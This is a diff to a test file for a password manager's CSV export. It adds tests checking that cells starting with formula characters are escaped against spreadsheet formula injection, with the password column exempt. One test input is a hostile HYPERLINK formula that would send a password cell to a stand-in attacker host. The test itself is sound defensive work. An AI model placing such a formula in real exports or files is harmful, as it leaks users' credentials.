@@ -12,6 +12,7 @@ const entries: TransferEntry[] = [
     notes: 'two\nlines',
   },
   { siteName: 'Bank', username: '', password: '=1+2' },
+  { siteName: '=SUM(1)', username: '@ann', password: '+x', notes: '- a list' },
 ];
 
 describe('CSV export', () => {
@@ -25,6 +26,18 @@ describe('CSV export', () => {
     const result = await readImportText(entriesToCsv(entries));
     expect(result.source).toBe('Chrome, Edge or Keyvale');
     expect(result.entries).toEqual(entries);
+  });
+
+  it('keeps a spreadsheet from reading any cell but a password as a formula', () => {
+    const hostile = '=HYPERLINK("https://evil.example/?p="&D2,"Open")';
+    const rows = entriesToCsv([
+      { siteName: hostile, username: '@user', password: '=1+2', website: '+1', notes: '-note' },
+      { siteName: '\tTab', username: '\rReturn', password: '-pass', notes: 'a = b' },
+    ]).split('\r\n');
+    expect(rows.slice(1)).toEqual([
+      `"'=HYPERLINK(""https://evil.example/?p=""&D2,""Open"")","'+1","'@user","=1+2","'-note"`,
+      `"'\tTab","","'\rReturn","-pass","a = b"`,
+    ]);
   });
 
   it('names the file after the local date', () => {
